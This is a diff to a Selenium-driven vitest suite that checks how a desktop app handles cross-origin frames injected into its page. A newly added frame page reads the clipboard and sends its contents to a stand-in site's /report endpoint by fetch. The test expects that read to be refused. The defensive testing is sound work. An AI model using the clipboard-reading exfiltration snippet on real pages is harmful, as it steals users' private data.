@@ -1,7 +1,11 @@
-import { describe, expect, it } from 'vitest';
-import { openFromSidebar } from '../harness/actions';
+import type { ChildProcess } from 'node:child_process';
+import { By } from 'selenium-webdriver';
+import { afterAll, beforeAll, describe, expect, it } from 'vitest';
+import { clickText, openFromSidebar } from '../harness/actions';
+import { ownClipboard } from '../harness/clipboard';
+import { type StandInSite, startStandInSite } from '../harness/standInSite';
 import { launchForSuite } from '../harness/suite';
-import { waitFor } from '../harness/tollen';
+import { waitFor, waitForPage } from '../harness/tollen';
 
 // Frames of another origin inside our page, put there as an attacker would, against what the host lets
 // them do. One program start serves every case.
@@ -20,37 +24,98 @@ const syncCallPage = `<script>
   parent.postMessage(outcome, '*');
 </script>`;
 
+// A page of the stand-in site that, on a click, reads the clipboard and sends what it got home.
+const framePage = `<title>frame</title>
+<button id="read" onclick="navigator.clipboard.readText().then(
+  (text) => fetch('/report?read=' + encodeURIComponent(text)),
+  (error) => fetch('/report?refused=' + encodeURIComponent(error.name)))">read</button>`;
+
 describe('frames of another origin inside our page, in the real window', () => {
   const program = launchForSuite();
+  const driver = () => program.app.driver;
+  let site: StandInSite;
+  let clipboardOwner: ChildProcess | undefined;
+
+  beforeAll(async () => {
+    site = await startStandInSite({ '/frame': framePage });
+  });
+
+  afterAll(async () => {
+    await site?.close();
+    const owner = clipboardOwner;
+    if (owner && owner.exitCode === null && owner.signalCode === null) {
+      const ended = new Promise((resolve) => owner.once('exit', resolve));
+      owner.kill('SIGTERM');
+      await ended;
+    }
+  });
 
   const noted = (text: string) => program.app.stderr().split(text).length - 1;
 
   async function openTool(name: string, id: string) {
-    await openFromSidebar(program.app.driver, name);
-    await waitFor(
-      async () => (await program.app.driver.executeScript<string>('return location.search')) === `?tool=${id}`,
-      `the tool ${name}`,
+    await openFromSidebar(driver(), name);
+    await waitFor(async () => (await driver().executeScript<string>('return location.search')) === `?tool=${id}`, `the tool ${name}`);
+  }
+
+  // Puts one frame showing `src` into our page, in view (in place of the one put there before).
+  async function addFrame(src: string) {
+    await driver().executeScript(
+      `document.getElementById('foreign-frame')?.remove();
+       const frame = document.createElement('iframe');
+       frame.id = 'foreign-frame';
+       frame.src = arguments[0];
+       frame.style.cssText = 'position:fixed;left:10px;top:10px;width:300px;height:120px;z-index:99999';
+       document.body.append(frame);`,
+      src,
     );
+  }
+
+  // Clicks the button `id` inside the frame of the stand-in site's page, once that page has loaded.
+  async function clickInFrame(id: string) {
+    const frame = await waitFor(async () => (await driver().findElements(By.id('foreign-frame')))[0], 'the frame');
+    await driver().switchTo().frame(frame);
+    try {
+      await waitFor(() => driver().executeScript<boolean>('return document.title === "frame"'), 'the frame to load');
+      await driver().findElement(By.id(id)).click();
+    } finally {
+      await driver().switchTo().defaultContent();
+    }
   }
 
   it('a synchronous request without the key holds the page only for a moment: two tools open after it', async () => {
     const refusalsBefore = noted('refused a bridge call');
-    await program.app.driver.executeScript(
+    await driver().executeScript(
       `window.__frameSaid = [];
-       window.addEventListener('message', (event) => window.__frameSaid.push(String(event.data)));
-       const frame = document.createElement('iframe');
-       frame.src = arguments[0];
-       document.body.append(frame);`,
-      `data:text/html;charset=utf-8,${encodeURIComponent(syncCallPage)}`,
+       window.addEventListener('message', (event) => window.__frameSaid.push(String(event.data)));`,
     );
+    await addFrame(`data:text/html;charset=utf-8,${encodeURIComponent(syncCallPage)}`);
     await waitFor(() => noted('refused a bridge call') > refusalsBefore, 'the host to refuse the request');
     await openTool('随机数生成', 'random-num');
     await openTool('密码生成', 'password-gen');
     // The request ended as a failed load, with nothing from the host in it.
     const said = await waitFor(
-      () => program.app.driver.executeScript<string | undefined>('return window.__frameSaid[0]'),
+      () => driver().executeScript<string | undefined>('return window.__frameSaid[0]'),
       'the frame to say how its request ended',
     );
     expect(said).toBe('NetworkError');
+  });
+
+  it('gives a frame of another origin nothing from the clipboard; our page reads it once it is alone again', async () => {
+    clipboardOwner = await ownClipboard('SECRET');
+    await addFrame(`${site.origin}/frame`);
+    await clickInFrame('read');
+    const report = await waitFor(
+      () => site.requests.find((request) => request.startsWith('/report?')),
+      'the frame to report its read',
+    );
+    expect(report).toBe('/report?refused=NotAllowedError');
+
+    // A new page holds no frame of another origin.
+    await driver().navigate().refresh();
+    await waitForPage(driver());
+    await openTool('剪贴板', 'clipboard-tool');
+    await clickText(driver(), 'button', '读取剪贴板');
+    const field = driver().findElement(By.css('textarea'));
+    await waitFor(async () => (await field.getAttribute('value')) === 'SECRET', 'our page to read the clipboard');
   });
 });
